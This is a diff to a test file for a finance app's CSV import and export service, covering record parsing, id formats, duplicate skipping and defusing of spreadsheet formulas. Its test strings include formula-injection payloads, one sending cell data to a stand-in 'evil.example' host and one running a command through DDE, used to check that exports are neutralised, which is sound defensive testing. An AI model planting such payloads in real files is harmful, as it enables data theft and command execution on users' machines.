@@ -7,6 +7,7 @@ import {
   importCsvLines,
   parseCsvDate,
   splitCsvLines,
+  splitCsvRecords,
   transactionToCsvLine,
 } from '../../../src/services/csv_service';
 import { LocalStorageService, resetLocalStorageForTests } from '../../../src/services/local_storage_service';
@@ -57,7 +58,10 @@ describe('export format', () => {
 });
 
 describe('spreadsheet formulas', () => {
-  const texts = ['=HYPERLINK("http://evil.example/?"&A1)', "=cmd|' /C calc'!A0", '+254712345678', '-50 refund', '@SUM(A1:A9)', "'quoted", "''twice", "'=already", 'Mama Mboga', "O'Brien", '\t=tabbed'];
+  const texts = [
+    '=HYPERLINK("http://evil.example/?"&A1)', "=cmd|' /C calc'!A0", '+254712345678', '-50 refund', '@SUM(A1:A9)', "'quoted", "''twice", "'=already",
+    'Mama Mboga', "O'Brien", '\t=tabbed', '"+SUM(A1:A9)', '"""=1+1', '" -2', '"quoted" shop', 'Mama "Mboga"', '"',
+  ];
 
   it('defuses every text cell a spreadsheet would run and reads each text back as it was', async () => {
     const records = texts.map((text, i) => new Transaction({
@@ -66,7 +70,9 @@ describe('spreadsheet formulas', () => {
     }));
     const csv = buildCsv(records);
     for (const line of splitCsvLines(csv).slice(1)) {
-      for (const cell of line.split(',').slice(1)) expect(cell).not.toMatch(/^[=+\-@\t]/);
+      // A spreadsheet takes a cell that opens with a quote as quoted: the
+      // character after the quotes (and any spaces) is the one it runs.
+      for (const cell of line.split(',').slice(1)) expect([cell, cell.replace(/^[\s"]+/, '')]).not.toContainEqual(expect.stringMatching(/^[=+\-@\t]/));
     }
     const { result, stored: unordered } = await importText(csv);
     expect(result).toEqual({ imported: texts.length, skipped: 0 });
@@ -101,6 +107,19 @@ describe('reading lines', () => {
     expect(splitCsvLines(text)).toEqual(lines);
   });
 
+  it.each([
+    ['a,"b,c",d', [['a', 'b,c', 'd']]],
+    ['"two\nlines",c\r\n"x"\r', [['two\nlines', 'c'], ['x']]],
+    ['"say ""hi""",', [['say "hi"', '']]],
+    // Only looks quoted (as older exports wrote such titles): read as it stands.
+    ['"Best" shop,x\n"open,y', [['"Best" shop', 'x'], ['"open', 'y']]],
+    ['1/3/2025,"open,y\n2/3/2025,TV 32",z', [['1/3/2025', '"open', 'y'], ['2/3/2025', 'TV 32"', 'z']]],
+    ['Mama "Mboga",x', [['Mama "Mboga"', 'x']]],
+    ['a\n\nb\n', [['a'], [''], ['b']]],
+  ])('%j reads as the records %j', (text, records) => {
+    expect(splitCsvRecords(text)).toEqual(records);
+  });
+
   it('refuses bytes that are not UTF-8 and drops a byte-order mark', () => {
     expect(() => decodeCsvBytes(new Uint8Array([0x44, 0x61, 0x74, 0x65, 0xe9, 0x0a]))).toThrow('the file is not UTF-8 text'); // Latin-1 é
     expect(() => decodeCsvBytes(new Uint8Array([0xff, 0xfe, 0x44, 0x00]))).toThrow(); // UTF-16
@@ -133,7 +152,7 @@ describe('import', () => {
     expect(fresh.result).toEqual({ imported: 1, skipped: 0 });
     expect(fresh.stored).toHaveLength(1);
     const t = fresh.stored[0];
-    expect(t.id).toMatch(/^txn_\d+$/);
+    expect(t.id).toMatch(/^txn_\d+_[0-9a-f]{16}$/);
     expect(t).toMatchObject({ title: 'Lunch, KFC', amount: 450, isExpense: true, category: 'Food & Dining', mpesaId: 'SC12AB34CD', note: '', isUnrecognized: false });
     expect(t.date).toEqual(makeDate(2025, 2, 7));
     expect(t.transactionCost).toBeNull();
@@ -160,11 +179,12 @@ describe('import', () => {
     expect(stored[0].note).toBe('n,o');
   });
 
-  it('imports rows without a code again, and two rows of one file with the same code both', async () => {
+  it('skips the rows of a file imported before, with or without a code; two rows of one file with the same code both go in the first time', async () => {
     const text = file(row('7/3/2025,A,Food,Income,100,,'), row('7/3/2025,B,Food,Income,100,,QQ1'), row('7/3/2025,C,Food,Income,100,,QQ1'));
     expect((await importText(text)).result).toEqual({ imported: 3, skipped: 0 });
     const again = await importText(text, await LocalStorageService.instance.getAllTransactions(), 1_700_000_000_999);
-    expect(again.result).toEqual({ imported: 1, skipped: 2 });
+    expect(again.result).toEqual({ imported: 0, skipped: 3 });
+    expect(again.stored).toHaveLength(3);
   });
 
   it('counts a failing row as skipped, keeps the rows before it and goes on', async () => {
@@ -193,9 +213,9 @@ describe('import', () => {
         existing: [stored],
         addTransaction: (t) => new TransactionService().addTransaction(t),
       });
-      // The row takes the next free millisecond instead.
+      // The row takes an id of its own in that millisecond.
       expect(result).toEqual({ imported: 1, skipped: 0 });
-      expect((await LocalStorageService.instance.getAllTransactions()).map((t) => [t.id, t.title])).toEqual([['txn_5', 'Mine'], ['txn_6', 'A']]);
+      expect((await LocalStorageService.instance.getAllTransactions()).map((t) => [t.id, t.title])).toEqual([['txn_5', 'Mine'], [expect.stringMatching(/^txn_5_[0-9a-f]{16}$/), 'A']]);
     } finally {
       vi.useRealTimers();
     }
